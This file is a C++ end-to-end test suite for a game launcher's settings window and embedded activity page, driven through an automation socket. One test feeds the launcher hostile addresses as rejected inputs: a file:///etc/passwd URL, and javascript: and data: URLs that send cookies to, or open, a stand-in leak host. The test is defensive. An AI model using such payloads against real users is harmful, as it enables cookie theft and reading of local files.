// The settings window and the activity page in the real launcher on a real X display,
// driven through the automation channel, with a real nginx as gate and web server.

#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <array>
#include <fstream>
#include <map>
#include <set>
#include <sstream>

#include "launcher_driver.h"
#include "testkit/collector.h"
#include "testkit/nginx_server.h"

namespace vlm::ui {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using testing::Ask;
using testing::Eventually;

std::string ReadFile(const fs::path& path) {
  std::ifstream in(path);
  return std::string((std::istreambuf_iterator<char>(in)), {});
}

// "KEY = text" lines of a language table.
std::map<std::string, std::string> ReadLanguage(const std::string& code) {
  std::map<std::string, std::string> table;
  std::istringstream in(ReadFile(fs::path(VLM_SOURCE_DIR) / "resources/lang" / (code + ".ini")));
  for (std::string line; std::getline(in, line);) {
    auto eq = line.find(" = ");
    if (eq != std::string::npos) table[line.substr(0, eq)] = line.substr(eq + 3);
  }
  return table;
}

enum class WebRuntime { kNone, kFake, kReal };

class SettingsE2E : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!fs::exists("/usr/bin/Xvfb")) GTEST_SKIP() << "Xvfb is not installed";
    ASSERT_FALSE(xvfb_.display().empty()) << "no free display for Xvfb";
    dir_ = fs::temp_directory_path() / ("vlm-settings-e2e-" + std::to_string(getpid()));
    fs::remove_all(dir_);
    for (const char* d : {"app/save", "runtime", "fonts", "autostart", "home", "www/gate/get", "www/web"})
      fs::create_directories(dir_ / d);
    fs::copy_file(VLM_LAUNCHER_PATH, dir_ / "app" / "launcher");
    socket_ = (dir_ / "automation.sock").string();

    nginx_ = std::make_unique<testkit::NginxServer>((dir_ / "www").string());
    std::string error;
    ASSERT_TRUE(nginx_->Start(&error)) << error;
    ASSERT_TRUE(reports_.Start());
    activity_ = nginx_->HttpUrl() + "web/activity.html?id=1";
    std::ofstream(dir_ / "www/web/activity.html")
        << "<html><head><title>Activity page</title></head><body style=\"margin:0\">"
           "<a href=\"" << nginx_->HttpUrl() << "web/news.html\" target=\"_blank\" "
           "style=\"display:block;width:100vw;height:100vh;background:#c33\">News</a></body></html>";
    WriteGate(activity_);
    // The system browser is a script that notes what it was asked to open.
    std::ofstream(dir_ / "browser.sh") << "#!/bin/sh\necho \"$1\" >> " << (dir_ / "opened.txt").string() << "\n";
    fs::permissions(dir_ / "browser.sh", fs::perms::owner_all);
  }
  void TearDown() override {
    for (pid_t pid : {launcher_, game_}) {
      if (pid <= 0) continue;
      kill(pid, SIGKILL);
      testing::WaitExit(pid, 5000ms);
    }
    std::error_code ec;
    fs::remove_all(dir_, ec);
  }

  // The gate's answer, naming `activity` as the activity page.
  void WriteGate(const std::string& activity) {
    std::string others = R"({\"DlcAddr\":[\")" + nginx_->HttpUrl() + R"(cdn/\"],\"ActivityAddr\":\")" + activity + R"(\"})";
    std::ofstream(dir_ / "www/gate/get/urls")
        << R"({"DlcAddr":[")" << nginx_->HttpUrl() << R"(cdn/"],"Others":")" << others << R"("})";
  }
  size_t RequestsFor(const std::string& prefix) {
    size_t n = 0;
    for (const auto& request : nginx_->Requests()) n += request.uri.rfind(prefix, 0) == 0;
    return n;
  }
  void WriteBaseConfig(const std::string& activityUrl = {}) {
    std::string url = nginx_->HttpUrl();
    std::ofstream(dir_ / "app/save/setting.json")
        << R"({"AllowLoopbackHttp": true, "GateURLs": [")" << url << R"(gate/"], "TrackURL": ")" << reports_.Url("/track?token=")
        << R"(", "AttributionURL": ")" << reports_.Url("") << R"(", "IpEchoURL": ")" << url << R"(ip/", "ActivityURL": ")"
        << activityUrl << R"("})";
  }
  std::vector<std::string> Environment() {
    std::vector<std::string> env = {"DISPLAY=" + xvfb_.display(),
            "PATH=/usr/bin:/bin",
            "HOME=" + (dir_ / "home").string(),
            "LANG=C.UTF-8",
            "XDG_RUNTIME_DIR=" + (dir_ / "runtime").string(),
            "VLM_RUNTIME_DIR=" + (dir_ / "runtime").string(),
            "VLM_FONT_DIR=" + (dir_ / "fonts").string(),
            "VLM_AUTOSTART_DIR=" + (dir_ / "autostart").string(),
            "VLM_AUTOMATION_SOCKET=" + socket_,
            "VLM_OPEN_URL_COMMAND=" + (dir_ / "browser.sh").string(),
            // Chromium refuses to run as root inside its sandbox, and the test machines
            // run as root with no GPU: the one place the sandbox is turned off.
            "QTWEBENGINE_CHROMIUM_FLAGS=--disable-gpu"};
    if (sandboxOff_) env.push_back("QTWEBENGINE_DISABLE_SANDBOX=1");
    return env;
  }
  void Start(WebRuntime runtime, const std::string& activityUrl = {}) {
    WriteBaseConfig(activityUrl);
    if (runtime != WebRuntime::kNone) {
      fs::path plugin = runtime == WebRuntime::kReal ? fs::path(VLM_WEB_PLUGIN_DIR) : fs::path(VLM_FAKE_WEB_PLUGIN_DIR);
      fs::create_directories(dir_ / "app/cef");
      fs::copy_file(plugin / "libvlm_webview.so", dir_ / "app/cef/libvlm_webview.so",
                    fs::copy_options::overwrite_existing);
    }
    launcher_ = testing::Spawn({(dir_ / "app" / "launcher").string()}, Environment(),
                                      (dir_ / "launcher.log").string());
    ASSERT_GT(launcher_, 0);
    ASSERT_TRUE(Eventually([&] { return WindowVisible("Launcher"); }, 20s)) << ReadFile(dir_ / "launcher.log");
  }

  QJsonObject Ask(const QJsonObject& request) {
    // A screenshot with the web view can take long on a loaded machine.
    std::string answer =
        testing::Ask(socket_, QJsonDocument(request).toJson(QJsonDocument::Compact).toStdString(), 20);
    return QJsonDocument::fromJson(QByteArray::fromStdString(answer)).object();
  }
  bool Do(const QJsonObject& request) { return Ask(request).value("ok").toBool(); }
  bool Click(const char* window, const char* name) { return Do({{"cmd", "click"}, {"window", window}, {"name", name}}); }
  void Key(const char* window, const char* key) { Do({{"cmd", "key"}, {"window", window}, {"key", key}}); }
  void Type(const char* window, const std::string& text) {
    for (char c : text) Do({{"cmd", "key"}, {"window", window}, {"text", QString(QChar(c))}});
  }
  QJsonObject Control(const char* window, const char* name) {
    return Ask({{"cmd", "control"}, {"window", window}, {"name", name}}).value("control").toObject();
  }
  std::string Text(const char* window, const char* name) { return Control(window, name).value("text").toString().toStdString(); }
  // Shown and not minimised: where no tray exists the launcher minimises instead of hiding.
  bool WindowVisible(const char* cls) {
    for (const auto& w : Ask({{"cmd", "windows"}}).value("windows").toArray()) {
      QJsonObject o = w.toObject();
      if (o.value("class").toString() == cls && o.value("visible").toBool() && !o.value("minimized").toBool()) return true;
    }
    return false;
  }
  bool WindowExists(const char* cls) {
    for (const auto& w : Ask({{"cmd", "windows"}}).value("windows").toArray())
      if (w.toObject().value("class").toString() == cls) return true;
    return false;
  }
  void OpenSettings() {
    ASSERT_TRUE(Click("Launcher", "btn_settings"));
    ASSERT_TRUE(Eventually([&] { return WindowVisible("SettingForm"); }));
  }
  // The selected tab label, -1 when none.
  int SelectedLabel() {
    for (const char* name : {"0", "1", "2"})
      if (Control("SettingForm", name).value("selected").toBool()) return std::atoi(name);
    return -1;
  }
  std::string Settings() { return ReadFile(dir_ / "app/save/EnvConfig.json"); }
  int Quit() {
    Do({{"cmd", "message"}, {"window", "Launcher"}, {"msg", 2028}});
    int code = testing::WaitExit(launcher_, 20s);
    launcher_ = -1;
    return code;
  }

  testing::Xvfb xvfb_{"1600x1000x24"};
  fs::path dir_;
  std::string socket_;
  std::unique_ptr<testkit::NginxServer> nginx_;
  testkit::Collector reports_;
  std::string activity_;
  pid_t launcher_ = -1;
  pid_t game_ = -1;
  bool sandboxOff_ = true;
};

TEST_F(SettingsE2E, SpeedEditsKeysAndALanguageSwitch) {
  Start(WebRuntime::kFake);
  const auto english = ReadLanguage("en");
  const auto german = ReadLanguage("de");
  // Controls showing a text of the English table; the game button's text follows the
  // update's progress, so afterwards any German text counts, no English one.
  std::set<std::string> englishTexts, germanTexts, sameInBoth, named;
  for (const auto& [key, value] : english) {
    englishTexts.insert(value);
    if (german.count(key) && german.at(key) == value) sameInBoth.insert(value);
  }
  for (const auto& [key, value] : german) germanTexts.insert(value);
  for (const auto& c : Ask({{"cmd", "controls"}, {"window", "Launcher"}}).value("controls").toArray()) {
    std::string text = c.toObject().value("text").toString().toStdString();
    if (!text.empty() && englishTexts.count(text)) named.insert(c.toObject().value("name").toString().toStdString());
  }
  ASSERT_TRUE(named.count("btn_game"));

  OpenSettings();
  QJsonObject items = Ask({{"cmd", "items"}, {"window", "SettingForm"}, {"name", "combo_set_language"}});
  EXPECT_EQ(items.value("items").toArray().size(), 17);
  EXPECT_EQ(items.value("selected").toInt(), 0);
  EXPECT_EQ(Text("SettingForm", "combo_set_language"), "English");

  ASSERT_TRUE(Click("SettingForm", "option_limit_speed"));
  ASSERT_TRUE(Click("SettingForm", "text_speed"));
  Key("SettingForm", "Backspace");
  Type("SettingForm", "99999");
  EXPECT_EQ(Text("SettingForm", "text_speed"), "10240");
  for (int i = 0; i < 5; ++i) Key("SettingForm", "Backspace");
  Type("SettingForm", "50");
  Key("SettingForm", "Tab");
  EXPECT_EQ(Text("SettingForm", "text_speed"), "100");
  ASSERT_TRUE(Do({{"cmd", "select"}, {"window", "SettingForm"}, {"name", "combo_set_language"}, {"text", "Deutsch"}}));
  ASSERT_TRUE(Click("SettingForm", "btn_confirm"));
  ASSERT_TRUE(Eventually([&] { return !WindowExists("SettingForm"); }));
  EXPECT_NE(Settings().find("\"downloadLimit\" : true"), std::string::npos) << Settings();
  EXPECT_NE(Settings().find("\"downloadSpeed\" : 100"), std::string::npos) << Settings();
  EXPECT_NE(Settings().find("\"languageType\" : 15"), std::string::npos) << Settings();

  // Every text of the main window that was English is German now.
  auto german_now = [&](const std::string& name) {
    std::string text = Text("Launcher", name.c_str());
    return germanTexts.count(text) && (!englishTexts.count(text) || sameInBoth.count(text));
  };
  ASSERT_TRUE(Eventually([&] { return german_now("btn_game"); })) << Text("Launcher", "btn_game");
  for (const std::string& name : named) EXPECT_TRUE(german_now(name)) << name << ": " << Text("Launcher", name.c_str());
  // The activity page (the plugin names the address it loaded) follows the language.
  EXPECT_TRUE(Eventually([&] { return Text("Launcher", "webview") == "loaded " + activity_ + "&lang=de"; }))
      << Text("Launcher", "webview") << "\n" << ReadFile(dir_ / "app/save/dltrace.log");

  // Enter in the download edit keeps the window; confirm then stores what was typed.
  OpenSettings();
  ASSERT_TRUE(Click("SettingForm", "text_speed"));
  Type("SettingForm", "7");
  Key("SettingForm", "Return");
  std::this_thread::sleep_for(300ms);
  ASSERT_TRUE(WindowExists("SettingForm"));
  EXPECT_EQ(Text("SettingForm", "text_speed"), "1007");
  ASSERT_TRUE(Click("SettingForm", "btn_confirm"));
  ASSERT_TRUE(Eventually([&] { return Settings().find("\"downloadSpeed\" : 1007") != std::string::npos; })) << Settings();

  // Esc in the pre-download edit cancels the whole window.
  OpenSettings();
  ASSERT_TRUE(Click("SettingForm", "predlc_option_limit_speed"));
  ASSERT_TRUE(Click("SettingForm", "predlc_text_speed"));
  Key("SettingForm", "Escape");
  ASSERT_TRUE(Eventually([&] { return !WindowExists("SettingForm"); }));
  EXPECT_NE(Settings().find("\"predlcLimit\" : false"), std::string::npos) << Settings();
  EXPECT_EQ(Quit(), 0);
}

// Arabic chosen at run time turns the main window round about its middle, and English
// turns it back; the settings window opened in Arabic reads from the right too.
TEST_F(SettingsE2E, ArabicMirrorsTheWindowsAndEnglishTurnsThemBack) {
  Start(WebRuntime::kNone);
  using Rects = std::map<std::string, std::array<int, 4>>;
  auto rects = [&](const char* window, std::initializer_list<const char*> names) {
    Rects out;
    for (const char* name : names) {
      QJsonArray r = Control(window, name).value("rect").toArray();
      out[name] = {r[0].toInt(), r[1].toInt(), r[2].toInt(), r[3].toInt()};
    }
    return out;
  };
  const auto mainControls = {"btn_game", "btn_settings", "text_set_path", "btn_set_path"};
  auto choose = [&](const std::string& language) {
    OpenSettings();
    ASSERT_TRUE(Do({{"cmd", "select"}, {"window", "SettingForm"}, {"name", "combo_set_language"},
                    {"text", QString::fromStdString(language)}}));
    ASSERT_TRUE(Click("SettingForm", "btn_confirm"));
    ASSERT_TRUE(Eventually([&] { return !WindowExists("SettingForm"); }));
  };
  int width = 0;
  for (const auto& w : Ask({{"cmd", "windows"}}).value("windows").toArray())
    if (w.toObject().value("class").toString() == "Launcher") width = w.toObject().value("rect").toArray()[2].toInt();
  ASSERT_GT(width, 0);
  const Rects english = rects("Launcher", mainControls);
  choose(ReadLanguage("en").at("STRING_LANG_ARABIC"));
  ASSERT_TRUE(Eventually([&] { return rects("Launcher", {"btn_game"}).at("btn_game") != english.at("btn_game"); }));
  const Rects arabic = rects("Launcher", mainControls);
  for (const char* name : mainControls) {
    const auto& en = english.at(name);
    const auto& ar = arabic.at(name);
    // The same size at the same height, its left edge where its right edge was.
    EXPECT_EQ(ar[0], width - en[0] - en[2]) << name;
    EXPECT_EQ(ar[1], en[1]) << name;
    EXPECT_EQ(ar[2], en[2]) << name;
  }
  OpenSettings();
  const Rects card = rects("SettingForm", {"setting_btns", "setting_pages", "btn_confirm", "btn_cancel"});
  EXPECT_GT(card.at("setting_btns")[0], card.at("setting_pages")[0]);
  EXPECT_LT(card.at("btn_confirm")[0], card.at("btn_cancel")[0]);
  Key("SettingForm", "Escape");
  ASSERT_TRUE(Eventually([&] { return !WindowExists("SettingForm"); }));

  choose("English");
  EXPECT_TRUE(Eventually([&] { return rects("Launcher", mainControls) == english; }));
  EXPECT_EQ(Quit(), 0);
}

TEST_F(SettingsE2E, LabelsFollowTheScroll) {
  Start(WebRuntime::kNone);
  OpenSettings();
  EXPECT_EQ(SelectedLabel(), 0);
  // The glide to the version page passes the second page without lighting its label.
  std::set<int> seen;
  ASSERT_TRUE(Click("SettingForm", "2"));
  for (int i = 0; i < 30; ++i) seen.insert(SelectedLabel());
  EXPECT_EQ(seen, std::set<int>{2});

  // Back to the top by the wheel.
  while (Ask({{"cmd", "wheel"}, {"window", "SettingForm"}, {"name", "setting_pages"}, {"delta", 120}}).value("offset").toInt() > 0) {
  }
  // Notch by notch down: each label lights once, in page order, as its page top passes.
  std::vector<int> order{SelectedLabel()};
  for (int notch = 0; notch < 60; ++notch) {
    Ask({{"cmd", "wheel"}, {"window", "SettingForm"}, {"name", "setting_pages"}, {"delta", -120}});
    int label = SelectedLabel();
    if (label != order.back()) order.push_back(label);
  }
  ASSERT_GE(order.size(), 2u);
  EXPECT_EQ(order[0], 0);
  EXPECT_EQ(order[1], 1);
  EXPECT_TRUE(std::is_sorted(order.begin(), order.end()));
  EXPECT_EQ(Quit(), 0);
}

TEST_F(SettingsE2E, RepairOrGameUpdateWhileTheGameRunsBringsTheGameForward) {
  Start(WebRuntime::kNone);
  std::vector<std::string> env = Environment();
  fs::path gameLog = dir_ / "game.log";
  game_ = testing::Spawn({VLM_GAME_PATH, "token"}, env, gameLog.string());
  ASSERT_TRUE(Eventually([&] { return ReadFile(gameLog).find("KORV window") != std::string::npos; })) << ReadFile(gameLog);
  size_t activations = 0;
  for (const char* button : {"btn_repair_game", "btn_game_update"}) {
    SCOPED_TRACE(button);
    if (!WindowVisible("Launcher")) Do({{"cmd", "message"}, {"window", "Launcher"}, {"msg", 2026}});
    ASSERT_TRUE(Eventually([&] { return WindowVisible("Launcher"); }));
    OpenSettings();
    ASSERT_TRUE(Eventually([&] { return Control("SettingForm", button).value("enabled").toBool(); }, 20s));
    ASSERT_TRUE(Click("SettingForm", button));
    ASSERT_TRUE(Eventually([&] { return !WindowExists("SettingForm"); }));
    EXPECT_TRUE(Eventually([&] { return !WindowVisible("Launcher"); }));
    // One more activation of the game's window each time.
    auto count = [&] {
      std::string log = ReadFile(gameLog);
      size_t n = 0;
      for (size_t at = log.find("received 61442"); at != std::string::npos; at = log.find("received 61442", at + 1)) ++n;
      return n;
    };
    EXPECT_TRUE(Eventually([&] { return count() == activations + 1; })) << ReadFile(gameLog);
    activations = count();
  }
  EXPECT_EQ(Quit(), 0);
}

TEST_F(SettingsE2E, RepairAndGameUpdateStartAGamePass) {
  struct Row {
    const char* button;
    bool mapForgotten;
    std::string report;  // sent at once, with its attribution event; empty: queued only
    std::string attribution;
  };
  const Row rows[] = {{"btn_repair_game", true, "", ""},
                      {"btn_game_update", false, "\"action_id\":\"20\"", "event_name=click_launch_update_game"}};
  fs::create_directories(dir_ / "app/Velmora Game");
  Start(WebRuntime::kNone);
  auto gateRequests = [&] {
    size_t n = 0;
    for (const auto& r : nginx_->Requests()) n += r.uri.rfind("/gate/", 0) == 0;
    return n;
  };
  auto sent = [&](const std::string& what) {
    for (const auto& r : reports_.Requests())
      if (r.body.find(what) != std::string::npos || r.query.find(what) != std::string::npos) return true;
    return false;
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.button);
    std::ofstream(dir_ / "app/Velmora Game/version_map.txt") << R"({"version":"1_0_0","list":{}})";
    OpenSettings();
    ASSERT_TRUE(Eventually([&] { return Control("SettingForm", row.button).value("enabled").toBool(); }, 30s));
    size_t before = gateRequests();
    reports_.Clear();
    ASSERT_TRUE(Click("SettingForm", row.button));
    ASSERT_TRUE(Eventually([&] { return !WindowExists("SettingForm"); }));
    EXPECT_EQ(fs::exists(dir_ / "app/Velmora Game/version_map.txt"), !row.mapForgotten);
    // The game pass asks the gate again.
    EXPECT_TRUE(Eventually([&] { return gateRequests() > before; }, 20s)) << before;
    if (!row.report.empty()) {
      EXPECT_TRUE(Eventually([&] { return sent(row.report) && sent(row.attribution); }, 15s));
    }
    EXPECT_TRUE(WindowVisible("Launcher"));
    // The pass has no content to fetch and ends with a failure box; it can come well
    // after the gate request on a loaded machine, and would cover the next row's click.
    Eventually([&] { return WindowExists("MsgBox"); }, 20s);
    Eventually([&] {
      if (WindowExists("MsgBox")) Key("MsgBox", "Escape");
      return !WindowExists("MsgBox");
    });
  }
  EXPECT_EQ(Quit(), 0);
}

TEST_F(SettingsE2E, GameFolderIsTakenOnlyWhereTheGameIs) {
  Start(WebRuntime::kNone);
  fs::create_directories(dir_ / "empty");
  fs::create_directories(dir_ / "elsewhere");
  fs::copy_file(VLM_GAME_PATH, dir_ / "elsewhere" / "KORV");
  OpenSettings();
  const std::string before = Text("SettingForm", "text_game_path");
  auto pick = [&](const fs::path& folder) {
    ASSERT_TRUE(Click("SettingForm", "btn_find_game"));
    ASSERT_TRUE(Eventually([&] { return Do({{"cmd", "folder"}, {"path", QString::fromStdString(folder.string())}}); }));
  };
  // No game there: a notice over the settings window, and nothing changes.
  pick(dir_ / "empty");
  ASSERT_TRUE(Eventually([&] { return WindowVisible("MsgBox"); }));
  EXPECT_EQ(Text("MsgBox", "content"), ReadLanguage("en").at("STRING_ERROR_INVALID_GAME_PATH"));
  ASSERT_TRUE(Click("MsgBox", "btn_yes"));
  ASSERT_TRUE(Eventually([&] { return !WindowExists("MsgBox"); }));
  EXPECT_EQ(Text("SettingForm", "text_game_path"), before);
  EXPECT_EQ(Settings().find("elsewhere"), std::string::npos);
  // The game there: taken and stored at once, before any confirm.
  pick(dir_ / "elsewhere");
  ASSERT_TRUE(Eventually([&] { return Text("SettingForm", "text_game_path") == (dir_ / "elsewhere").string(); }));
  EXPECT_NE(Settings().find((dir_ / "elsewhere").string()), std::string::npos) << Settings();
  EXPECT_EQ(Quit(), 0);
}

TEST_F(SettingsE2E, LegalLinksOpenOutsideAndTheLauncherUpdateReports) {
  Start(WebRuntime::kNone);
  OpenSettings();
  // One click at a time: each opener is a process of its own, and two may finish in either order.
  ASSERT_TRUE(Click("SettingForm", "btn_agreement"));
  EXPECT_TRUE(Eventually([&] { return ReadFile(dir_ / "opened.txt") == "https://www.velmora.example/en/service\n"; }))
      << ReadFile(dir_ / "opened.txt");
  ASSERT_TRUE(Click("SettingForm", "btn_privacy"));
  EXPECT_TRUE(Eventually([&] {
    return ReadFile(dir_ / "opened.txt") ==
           "https://www.velmora.example/en/service\nhttps://www.velmora.example/en/privacy\n";
  })) << ReadFile(dir_ / "opened.txt");
  EXPECT_TRUE(WindowExists("SettingForm"));
  ASSERT_TRUE(Eventually([&] { return Control("SettingForm", "btn_launcher_update").value("enabled").toBool(); }, 20s));
  reports_.Clear();
  ASSERT_TRUE(Click("SettingForm", "btn_launcher_update"));
  ASSERT_TRUE(Eventually([&] { return !WindowExists("SettingForm"); }));
  // The milestone and the attribution event go out at once.
  auto sent = [&](const std::string& what) {
    for (const auto& r : reports_.Requests())
      if (r.body.find(what) != std::string::npos || r.query.find(what) != std::string::npos) return true;
    return false;
  };
  EXPECT_TRUE(Eventually([&] { return sent("\"action_id\":\"21\"") && sent("event_name=click_launch_update_launcher"); }, 15s));
  EXPECT_EQ(Quit(), 0);
}

// The gate names the activity page; only a web address over TLS (or plain http to this
// machine with "AllowLoopbackHttp") is shown: a local file, a script or an inline document
// would run with the page's powers inside the launcher. A page shown opens the user's
// browser only on a click, a few times a minute.
TEST_F(SettingsE2E, TheGatesActivityPageIsShownOnlyFromTheWebAndOpensWindowsOnlyOnClicks) {
  struct Row {
    std::string address;
    bool shown;
  };
  const Row rows[] = {
      {"file:///etc/passwd", false},
      {"javascript:location=`https://leak.example/`+document.cookie", false},
      {"data:text/html,<script>open(`https://leak.example/`)</script>", false},
      {"http://act.example/a?id=3", false},
      {"https://act.example/a?id=3#popups=20", true},
  };
  const std::string news = "https://popup.example/news?id=7\n";
  for (const Row& row : rows) {
    SCOPED_TRACE(row.address);
    WriteGate(row.address);
    const size_t before = RequestsFor("/cdn/");
    Start(WebRuntime::kFake);
    // The launcher pass asks the content server after it has read the gate's options.
    ASSERT_TRUE(Eventually([&] { return RequestsFor("/cdn/") > before; }, 20s)) << ReadFile(dir_ / "launcher.log");
    // Reload the page twice: the plugin names its page a turn of the loop after a load.
    for (int i = 0; i < 2; ++i) ASSERT_TRUE(Do({{"cmd", "message"}, {"window", "Launcher"}, {"msg", 2226}}));
    if (!row.shown) {
      EXPECT_EQ(Text("Launcher", "webview"), "");
      EXPECT_EQ(Quit(), 0);
      continue;
    }
    ASSERT_TRUE(Eventually([&] { return Text("Launcher", "webview").rfind("loaded " + row.address + "&lang=", 0) == 0; }))
        << Text("Launcher", "webview");
    // The page asked for 20 windows by itself as it loaded; the first line the browser
    // gets is the click's.
    ASSERT_TRUE(Click("Launcher", "webview"));
    ASSERT_TRUE(Eventually([&] { return !ReadFile(dir_ / "opened.txt").empty(); }));
    EXPECT_EQ(ReadFile(dir_ / "opened.txt"), news);
    for (int i = 0; i < 5; ++i) ASSERT_TRUE(Click("Launcher", "webview"));
    ASSERT_TRUE(Eventually([&] { return ReadFile(dir_ / "opened.txt").size() >= 3 * news.size(); }));
    EXPECT_EQ(Quit(), 0);
    EXPECT_EQ(ReadFile(dir_ / "opened.txt"), news + news + news);
  }
}

TEST_F(SettingsE2E, RealWebRuntimeShowsTheActivityPageAndOpensNewWindowsOutside) {
  if (!fs::exists(fs::path(VLM_WEB_PLUGIN_DIR) / "libvlm_webview.so")) GTEST_SKIP() << "no Qt WebEngine plugin built";
  Start(WebRuntime::kReal, activity_);
  ASSERT_TRUE(Eventually([&] { return Control("Launcher", "webview").value("visible").toBool(); }, 60s))
      << ReadFile(dir_ / "launcher.log");
  EXPECT_EQ(Text("Launcher", "webview"), "Activity page");
  EXPECT_TRUE(fs::exists(dir_ / "app/cef_temp"));
  // The debug address brings the developer tools into the second view.
  EXPECT_TRUE(Eventually([&] { return Text("Launcher", "webview_debug").rfind("DevTools", 0) == 0; }, 30s))
      << Text("Launcher", "webview_debug");
  // The page takes input once its renderer is up, which a loaded machine delays: click
  // again, as a person would, until the browser has been asked.
  std::string news = nginx_->HttpUrl() + "web/news.html\n";
  for (int i = 0; i < 10 && ReadFile(dir_ / "opened.txt").empty(); ++i) {
    ASSERT_TRUE(Click("Launcher", "webview"));
    Eventually([&] { return !ReadFile(dir_ / "opened.txt").empty(); }, 3s);
  }
  std::string opened = ReadFile(dir_ / "opened.txt");
  EXPECT_EQ(opened.substr(0, opened.find('\n') + 1), news);
  EXPECT_EQ(Text("Launcher", "webview"), "Activity page");
  EXPECT_EQ(Quit(), 0);
}

TEST_F(SettingsE2E, AsRootWithTheSandboxOnTheLauncherGoesOnWithoutTheView) {
  if (!fs::exists(fs::path(VLM_WEB_PLUGIN_DIR) / "libvlm_webview.so")) GTEST_SKIP() << "no Qt WebEngine plugin built";
  if (geteuid() != 0) GTEST_SKIP() << "only root runs into the sandbox refusal";
  sandboxOff_ = false;
  Start(WebRuntime::kReal, activity_);
  EXPECT_EQ(Text("Launcher", "webview"), "");
  EXPECT_FALSE(Control("Launcher", "webview_debug").value("visible").toBool());
  EXPECT_EQ(Quit(), 0);
}

TEST_F(SettingsE2E, WithoutTheWebRuntimeTheAreaStaysEmpty) {
  Start(WebRuntime::kNone, activity_);
  QJsonObject view = Control("Launcher", "webview");
  EXPECT_EQ(view.value("kind").toString(), "CefControl");
  EXPECT_EQ(view.value("text").toString(), "");
  EXPECT_FALSE(WindowExists("MsgBox"));
  EXPECT_EQ(Quit(), 0);
  EXPECT_FALSE(fs::exists(dir_ / "app/cef_temp"));
}

}  // namespace
}  // namespace vlm::ui
